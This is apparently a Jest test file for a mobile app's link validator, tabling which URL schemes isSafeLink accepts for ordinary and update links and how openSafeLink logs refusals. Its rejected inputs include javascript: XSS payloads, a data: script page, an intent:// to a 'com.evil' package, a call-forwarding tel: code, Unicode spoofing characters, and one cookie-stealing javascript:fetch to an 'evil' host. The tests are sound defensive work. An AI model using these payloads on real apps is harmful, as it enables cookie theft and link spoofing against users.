/*
 * Pins down which addresses isSafeLink accepts and what openSafeLink does when an address is
 * accepted, refused or fails to open. The openSafeLink tests pass in their own linking object and
 * mock log, so no address is really opened. The last table repeats the check with
 * UPDATE_LINK_FORMS, which admits a different set of forms.
 */
import { createFakeLinking } from '../../platform/fakes';
import { isSafeLink, openSafeLink, UPDATE_LINK_FORMS } from '../safeLink';

test.each<[unknown, boolean]>([
  ['https://quelvo.example/promotions/weekend', true],
  ['http://127.0.0.1:4010/uploads/driver_guide.pdf', true],
  ['HTTPS://EXAMPLE.COM', true],
  ['tel:09123456780', true],
  ['tel:+95 9 123 456 780', true],
  ['mailto:support@quelvo.example', true],
  ['mailto:support@quelvo.example?subject=Account%20Deletion%20Request', true],
  ['viber://chat?number=+959123456780', true],
  ['viber://chat?number=%2B959123456780', true],
  ['google.navigation:q=16.8409,96.1735', true],
  ['javascript:alert(1)', false],
  ['JavaScript:alert(1)', false],
  [' javascript:alert(1)', false],
  ['java\tscript:alert(1)', false],
  ['intent://scan/#Intent;scheme=zxing;package=com.evil;end', false],
  ['file:///data/data/com.quelvo.driver/files/heartbeat.txt', false],
  ['data:text/html,<script>alert(1)</script>', false],
  ['content://com.android.contacts/contacts', false],
  ['viber://pa?chatURI=evil', false],
  ['tel:*21*0900#', false],
  ['https://', false],
  ['https://evil.example/\u0000x', false],
  ['https://quelvo\u200b.example/promo', false],
  ['https://quelvo.example/\u202egpj.exe', false],
  ['https://quelvo.example/a\u2066b\u2069', false],
  ['https://quelvo.example/\ufeffx', false],
  ['https://quelvo.example/\u00a0x', false],
  ['https://quelvo.example/\u{e0041}x', false],
  ['mailto:support\u200d@quelvo.example', false],
  ['tel:0912\u200e3456', false],
  ['https://quelvo.example/%E2%80%AE', true],
  ['https://quelvo.example/မြန်မာ', true],
  ['/uploads/driver_guide.pdf', false],
  ['', false],
  [null, false],
  [42, false],
])('%p → %p', (url, safe) => {
  expect(isSafeLink(url)).toBe(safe);
});

describe('openSafeLink', () => {
  const log = () => ({ info: jest.fn(), warn: jest.fn(), error: jest.fn() });

  test('opens an allowed address', async () => {
    const linking = createFakeLinking();
    expect(await openSafeLink('https://a.example', 'Cannot open link URL:', { linking, log: log() })).toBe(true);
    expect(linking.opened).toEqual(['https://a.example']);
  });

  test('a refused address is not handed over and is logged by its scheme only', async () => {
    const linking = createFakeLinking();
    const l = log();
    expect(await openSafeLink('javascript:fetch("//evil?"+document.cookie)', 'x', { linking, log: l })).toBe(false);
    expect(linking.opened).toEqual([]);
    // Only the part up to the colon may reach the log, since the rest of a refused address can
    // carry anything.
    expect(l.warn).toHaveBeenCalledWith('Link not opened, address form not allowed:', 'javascript:');
  });

  test('a failure to open is logged with the caller text', async () => {
    const l = log();
    // openURL rejects here, and openSafeLink has to turn that into false rather than reject
    // itself.
    const linking = { openURL: jest.fn().mockRejectedValue(new Error('No app')), canOpenURL: jest.fn() };
    expect(await openSafeLink('tel:0912', 'Call error', { linking, log: l })).toBe(false);
    expect(l.error).toHaveBeenCalledWith('Call error', 'No app');
  });
});

test.each<[unknown, boolean]>([
  ['https://dl.example/driver.apk', true],
  ['HTTP://dl.example/a', true],
  ['market://details?id=com.quelvo.driver', true],
  ['market://details?id=com.quelvo.driver&referrer=update', true],
  ['market://search?q=taxi', false],
  ['tel:09123456780', false],
  ['viber://chat?number=+959123456780', false],
  ['javascript:alert(1)', false],
  ['intent://details?id=x#Intent;scheme=market;end', false],
  ['file:///sdcard/x.apk', false],
  ['https:evil', false],
  ['dl.example/driver.apk', false],
])('as an update link, %p → %p', (url, safe) => {
  expect(isSafeLink(url, UPDATE_LINK_FORMS)).toBe(safe);
});
